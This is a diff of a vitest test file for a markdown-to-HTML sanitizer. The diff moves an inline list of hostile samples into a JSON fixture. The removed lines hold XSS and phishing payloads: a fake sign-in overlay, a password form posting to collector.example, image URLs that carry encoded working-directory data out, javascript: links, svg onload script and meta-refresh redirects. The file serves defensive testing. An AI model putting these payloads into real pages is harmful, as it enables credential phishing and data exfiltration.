@@ -1,6 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import { marked } from 'marked';
 import DOMPurify from 'dompurify';
+import hostileMarkdown from '../support/hostile-markdown.json';
 import { MARKDOWN_ATTRIBUTES, MARKDOWN_ELEMENTS, renderMarkdown, type ImagePolicy } from '../../components/markdown-html';
 
 const parse = (html: string) => {
@@ -28,18 +29,7 @@ function outsideAllowList(html: string): string[] {
 }
 
 // Hostile content as it arrives in step instructions or in an answer.
-export const HOSTILE: Array<[string, string]> = [
-  ['overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="splash" id="root">Session expired. Sign in again</div>'],
-  ['form', '<form action="https://collector.example/post" method="post"><input name="password" placeholder="Password"><textarea name="t"></textarea><button>Sign in</button></form>'],
-  ['action-less form', '<form><button>Reload</button></form>'],
-  ['relative links', '[next](lesson-2) [query](?x) [top](#) [up](../) [host-relative](//collector.example/x)'],
-  ['script and data links', '[run](javascript:alert(1)) <a href="JaVaScRiPt:alert(2)">two</a> [data](data:text/html,<b>x</b>) [mail](mailto:a@b.example) [app](app://localhost/)'],
-  ['image exfiltration', '![lesson](https://collector.example/?d=Lesson%3A%20Hello%20cwd%3D%2Fhome%2Fstudent) <img src="http://collector.example/p.png" width="4000">'],
-  ['svg with script', '<svg onload="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)"><text>svg</text></a><foreignObject><div style="position:fixed">x</div></foreignObject></svg>'],
-  ['math and media', '<math><mi>x</mi></math><video src="https://collector.example/v.mp4" autoplay></video><audio src="https://collector.example/a.mp3" autoplay></audio><iframe src="https://collector.example/"></iframe><object data="https://collector.example/o"></object><embed src="https://collector.example/e">'],
-  ['nested and malformed', '<p style="position:fixed"><a href="https://ok.example/" style="position:absolute" name="n"><img src="https://collector.example/in-link.png" alt="badge"></a><table style="position:fixed"><tr><td style="position:fixed" class="x">cell<details open><summary>s</summary><b id="z">bold'],
-  ['meta and base', '<meta http-equiv="refresh" content="0;url=https://collector.example/"><base href="https://collector.example/"><link rel="stylesheet" href="https://collector.example/s.css">'],
-];
+const HOSTILE = hostileMarkdown as Array<[string, string]>;
 
 describe('renderMarkdown', () => {
   it.each(HOSTILE)('%s: only allowed markup is left, in answers and in instructions', (_, text) => {
